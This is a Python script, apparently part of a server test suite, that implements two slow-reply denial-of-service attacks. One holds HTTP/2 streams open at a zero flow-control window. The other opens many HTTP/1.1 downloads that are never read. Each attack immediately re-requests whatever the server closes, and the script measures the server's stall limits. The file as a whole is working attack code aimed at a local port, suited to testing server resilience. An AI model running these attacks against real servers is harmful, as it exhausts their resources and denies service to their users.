#!/usr/bin/python3
"""Replies that never move, kept up for SECONDS: the server must reset them
at its stall limit and give back what they hold, while the attacker asks
again at once.

  zero_window  CONNECTIONS HTTP/2 connections, each with STREAMS GET of PATH
               at a time and an initial stream window of 0, so no byte of
               any reply may go out; every stream the server ends (RST_STREAM,
               or a reply that ends) is replaced by a new one.
  never_read   COUNT HTTP/1.1 downloads of PATH with 4 KiB receive buffers,
               of which nothing past the status line is ever read; every one
               the server closes or resets (seen from the socket's TCP state,
               the data before it still unread) is replaced by a new one.
Prints one JSON line: requests made, the statuses of their replies, how many
the server ended and after how long.

  stalled_replies.py zero_window PORT PATH SECONDS [--connections 10] [--streams 100]
  stalled_replies.py never_read PORT PATH SECONDS [--count 1000]
"""
import argparse
import collections
import select
import socket
import ssl
import struct
import time

import hpack

from attack_common import (DATA, END_HEADERS, END_STREAM, HEADERS, RST_STREAM, SETTINGS,
                           SETTINGS_INITIAL_WINDOW_SIZE, ACK, FrameReader, frame, h2_connect,
                           print_result, request_block, summary_of, tcp_connect, tls_context)

TCP_ESTABLISHED = 1  # Linux tcp_states.h: anything else, the server closed or reset it
NONBLOCKING = (BlockingIOError, ssl.SSLWantReadError, ssl.SSLWantWriteError, socket.timeout)


def zero_window(args, start, end):
    context = tls_context(["h2"])
    block = request_block(args.path)
    settings = struct.pack(">HI", SETTINGS_INITIAL_WINDOW_SIZE, 0)
    conns, errors = [], collections.Counter()
    statuses, ages = collections.Counter(), []
    requests = 0

    def ask(conn):
        nonlocal requests
        stream = conn["next"]
        conn["next"] += 2
        conn["asked"][stream] = time.monotonic()
        requests += 1
        return frame(HEADERS, END_STREAM | END_HEADERS, stream, block)

    for _ in range(args.connections):
        try:
            sock = h2_connect(args.port, context, settings, timeout=10)
        except (OSError, ConnectionError) as error:
            errors[str(error)[:60]] += 1
            continue
        conn = {"sock": sock, "reader": FrameReader(), "next": 1, "asked": {},
                "decoder": hpack.Decoder()}
        sock.sendall(b"".join(ask(conn) for _ in range(args.streams)))
        sock.setblocking(False)
        conns.append(conn)
    live = list(conns)
    while time.monotonic() < end and live:
        ready, _, _ = select.select([c["sock"] for c in live], [], [], 0.1)
        for conn in list(live):
            sock = conn["sock"]
            if sock not in ready and not sock.pending():
                continue
            out, gone = [], False
            try:
                data = sock.recv(1 << 16)
                gone = not data
            except NONBLOCKING:
                data = b""
            except OSError:
                gone = True
            now = time.monotonic()
            for kind, flags, stream, payload in conn["reader"].feed(data, round(now - start, 2)):
                if kind == HEADERS and stream:
                    fields = dict(conn["decoder"].decode(payload))
                    statuses[str(fields.get(":status", "?"))] += 1
                if kind == SETTINGS and not flags & ACK:
                    out.append(frame(SETTINGS, ACK, 0))
                ended = kind == RST_STREAM or (kind in (HEADERS, DATA) and flags & END_STREAM)
                if ended and stream in conn["asked"]:
                    ages.append(now - conn["asked"].pop(stream))
                    if now < end and conn["reader"].goaway is None:
                        out.append(ask(conn))
            try:
                if out and not gone:
                    sock.setblocking(True)
                    sock.sendall(b"".join(out))
                    sock.setblocking(False)
            except OSError:
                gone = True
            if gone:
                live.remove(conn)
    goaways = collections.Counter(c["reader"].goaway or "none" for c in conns)
    for conn in conns:
        conn["sock"].close()
    return {"connections": len(conns), "requests": requests, "statuses": dict(statuses),
            "ended_by_server": len(ages), "age_at_end_s": summary_of(ages),
            "connections_closed": len(conns) - len(live), "goaway": dict(goaways),
            "connect_errors": dict(errors)}


def closed_by_peer(sock):
    try:
        return sock.getsockopt(socket.IPPROTO_TCP, socket.TCP_INFO, 1)[0] != TCP_ESTABLISHED
    except OSError:
        return True


def never_read(args, start, end):
    request = f"GET {args.path} HTTP/1.1\r\nHost: localhost\r\n\r\n".encode()
    conns, errors = [], collections.Counter()
    statuses, ages = collections.Counter(), []
    requests = 0
    while time.monotonic() < end:
        while len(conns) < args.count and time.monotonic() < end:
            requests += 1
            try:
                sock = tcp_connect(args.port, timeout=10, rcvbuf=4096)
                sock.sendall(request)
                conns.append({"sock": sock, "opened": time.monotonic(), "head": b""})
            except OSError as error:
                errors[str(error)[:60]] += 1
                break
        time.sleep(0.1)
        for conn in list(conns):
            sock = conn["sock"]
            if len(conn["head"]) < 12:
                try:
                    sock.setblocking(False)
                    conn["head"] += sock.recv(12 - len(conn["head"]))
                except NONBLOCKING:
                    pass
                except OSError:
                    pass
                if len(conn["head"]) >= 12:
                    statuses[conn["head"][9:12].decode(errors="replace")] += 1
            if closed_by_peer(sock):
                ages.append(time.monotonic() - conn["opened"])
                sock.close()
                conns.remove(conn)
    for conn in conns:
        conn["sock"].close()
    return {"requests": requests, "statuses": dict(statuses), "ended_by_server": len(ages),
            "age_at_end_s": summary_of(ages), "open_at_end": len(conns),
            "connect_errors": dict(errors)}


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("mode", choices=["zero_window", "never_read"])
    parser.add_argument("port", type=int)
    parser.add_argument("path")
    parser.add_argument("seconds", type=float)
    parser.add_argument("--connections", type=int, default=10)
    parser.add_argument("--streams", type=int, default=100)
    parser.add_argument("--count", type=int, default=1000)
    args = parser.parse_args()
    start = time.monotonic()
    end = start + args.seconds
    result = (zero_window if args.mode == "zero_window" else never_read)(args, start, end)
    print_result({"attack": "stalled_" + args.mode, **result})


if __name__ == "__main__":
    main()
